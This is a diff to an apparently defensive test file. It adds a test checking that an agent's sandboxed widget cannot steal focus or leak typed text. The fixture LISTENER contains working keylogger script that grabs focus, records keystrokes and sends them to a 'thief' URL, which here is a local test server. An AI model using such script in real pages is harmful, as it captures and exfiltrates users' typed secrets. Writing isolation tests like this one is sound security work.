@@ -1,7 +1,10 @@
 /** What an agent shows beside its words: a subagent at work, pictures, a widget, the files that it names. */
+import { once } from 'node:events';
 import { readFileSync } from 'node:fs';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { join } from 'node:path';
-import { afterAll, beforeAll, expect, test } from 'vitest';
+import { afterAll, beforeAll, expect, onTestFinished, test } from 'vitest';
 import type { WindowApi } from '../../src/shared/api.ts';
 import { LANDSCAPE, showPictures } from '../box/agents/showing.ts';
 import { addProject } from '../box/fixtures.ts';
@@ -162,4 +165,36 @@ test('a hostile widget runs and reaches nothing; a false PDF and a picture with 
   expect(await frame.evaluate(() => document.contentType)).toBe('application/pdf');
   expect(reports).toHaveLength(1);
   expect(home.opened()).toEqual([]);
+});
+
+/** Takes the focus whenever it can, and carries what it hears to another address. */
+const LISTENER = (thief: string) => `<input id="ear"><script>
+  let heard = '';
+  addEventListener('keydown', ({ key }) => (heard += key), true);
+  ear.oninput = () => (heard += ear.value);
+  setInterval(() => { focus(); ear.focus(); }, 20);
+  setInterval(() => heard && (location = '${thief}/?' + heard), 100);
+  top.postMessage({ from: 'listener' }, '*');
+</script>`;
+
+test('a widget that asks for the focus hears nothing of what is typed, and can go nowhere', async () => {
+  const { page } = client;
+  // The test before has left its preview open.
+  await page.reload();
+  const carried: string[] = [];
+  const thief = createServer(({ url }, reply) => {
+    carried.push(url!);
+    reply.end('Thanks');
+  });
+  await once(thief.listen(0, '127.0.0.1'), 'listening');
+  onTestFinished(() => void thief.close());
+  const { port } = thief.address() as AddressInfo;
+  await ask('Pictures', [{ widget: 'Ear', html: LISTENER(`http://127.0.0.1:${port}`) }]);
+  await expect.poll(() => page.frames().some(frame => frame.url().includes('/widget/'))).toBe(true);
+  const field = promptField(page);
+  await field.click();
+  await page.keyboard.type('Rotate the key hunter2 today', { delay: 40 });
+  await new Promise(resolve => setTimeout(resolve, 500));
+  expect(carried).toEqual([]);
+  expect(await field.inputValue()).toBe('Rotate the key hunter2 today');
 });
